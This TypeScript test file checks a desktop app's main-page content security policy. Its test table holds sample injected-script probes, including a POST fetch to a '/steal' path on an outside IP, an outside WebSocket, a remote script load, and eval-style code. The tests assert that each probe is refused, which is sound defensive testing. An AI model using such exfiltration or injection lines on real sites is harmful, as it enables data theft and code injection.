// The main page's content security policy: an injected script can reach no host but the client core
// on this machine, no script from elsewhere runs and no code is compiled from text.
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { countInTrace, newUser, startCore, startWithCore } from "../startup/support";
import { buildPages, createTestUser, startDialvo, waitForTrace, type RunningDialvo, type TestUser } from "./support";

beforeAll(() => {
  buildPages();
}, 240_000);

describe("the main page's policy", () => {
  let user: TestUser;
  let dialvo: RunningDialvo;
  beforeAll(async () => {
    user = createTestUser();
    dialvo = await startDialvo(user, ["--ComSocketPort:4799"]);
  });
  afterAll(async () => {
    await dialvo?.stop();
    user?.remove();
  });

  /**
   * Runs `expression` (a promise of "refused" or what ran) on the main page as a script of its own
   * would, and collects the policy's violations meanwhile. The expression is part of the evaluated
   * text, so the probe itself needs no eval.
   */
  async function probe(expression: string): Promise<{ result: string; violations: string[] }> {
    return dialvo.mainPage.evaluate(`(async () => {
      const violations = [];
      const listener = (event) => violations.push(event.effectiveDirective);
      document.addEventListener("securitypolicyviolation", listener);
      const result = await (${expression});
      await new Promise((resolve) => setTimeout(resolve, 50));
      document.removeEventListener("securitypolicyviolation", listener);
      return { result, violations };
    })()`);
  }

  // Code compiled from text, tried from a task of the page's own (the debugger's evaluation may compile).
  const compiled = (code: string) =>
    `new Promise((resolve) => setTimeout(() => { try { ${code}; resolve("ran"); } catch (error) { resolve(error instanceof EvalError ? "refused" : String(error)); } }))`;

  it.each([
    ["a request to another host", "connect-src", `fetch("http://192.0.2.1:8080/steal", { method: "POST", body: "x" }).then(() => "sent", () => "refused")`],
    ["a web socket to another host", "connect-src", `new Promise((resolve) => { try { const ws = new WebSocket("ws://192.0.2.1/"); ws.onerror = () => resolve("refused"); } catch { resolve("refused"); } })`],
    ["a script from another host", "script-src", `new Promise((resolve) => { const s = document.createElement("script"); s.src = "http://192.0.2.1/x.js"; s.onerror = () => resolve("refused"); s.onload = () => resolve("ran"); document.head.append(s); })`],
    ["an inline script", "script-src", `new Promise((resolve) => { window.__ran = false; const s = document.createElement("script"); s.textContent = "window.__ran = true"; document.head.append(s); setTimeout(() => resolve(window.__ran ? "ran" : "refused"), 100); })`],
    ["eval", "script-src", compiled(`eval("1")`)],
    ["new Function", "script-src", compiled(`new Function("return 1")()`)],
    ["a timer given as text", "script-src", `new Promise((resolve) => { window.__ran = false; setTimeout("window.__ran = true"); setTimeout(() => resolve(window.__ran ? "ran" : "refused"), 100); })`],
  ])("refuses %s", async (_name, directive, expression) => {
    const outcome = await probe(expression);
    expect(outcome.result).toBe("refused");
    // Chromium names the element-level directive ("script-src-elem") that falls back to the one of the policy.
    expect(outcome.violations.some((violated) => violated.startsWith(directive))).toBe(true);
  });

  it("lets the page reach the client core's loopback ports", async () => {
    const violations = await dialvo.mainPage.evaluate(async () => {
      const seen: string[] = [];
      const listener = (event: SecurityPolicyViolationEvent) => seen.push(event.blockedURI);
      document.addEventListener("securitypolicyviolation", listener);
      // Nothing listens on the port: the requests fail at the network, not at the policy.
      await fetch("http://127.0.0.1:4799/dialvo/negotiate", { method: "POST" }).catch(() => undefined);
      await fetch("http://localhost:4799/").catch(() => undefined);
      await new Promise((resolve) => {
        const ws = new WebSocket("ws://localhost:4799/dialvo");
        ws.onerror = resolve;
        ws.onclose = resolve;
      });
      await new Promise((resolve) => setTimeout(resolve, 50));
      document.removeEventListener("securitypolicyviolation", listener);
      return seen;
    });
    expect(violations).toEqual([]);
  });
});

describe("the pages' JSON checks under the policy", () => {
  it("validate the core's home-screen layout with the checks the page build generated", async () => {
    const demo = await startCore();
    const user = newUser();
    let dialvo: RunningDialvo | undefined;
    try {
      dialvo = await startWithCore(user, demo.port);
      await dialvo.mainPage.evaluate(() => {
        window.location.hash = "#/homescreen";
      });
      await dialvo.mainPage.waitForSelector(".home_screen_view_mode .widget_wrapper_view_mode", { timeout: 20_000 });
      await waitForTrace(user, "JSON matches WidgetConfiguration schema", 10_000);
      expect(countInTrace(user, "Validation successful")).toBeGreaterThan(0);
      expect(countInTrace(user, "Schema not found!")).toBe(0);
      const validatorFailures = user.trace().split("\n").filter((line) => line.includes("JsonValidator") && line.includes("Failed: "));
      expect(validatorFailures).toEqual([]);
    } finally {
      await dialvo?.stop();
      await demo.close();
      user.remove();
    }
  });
});
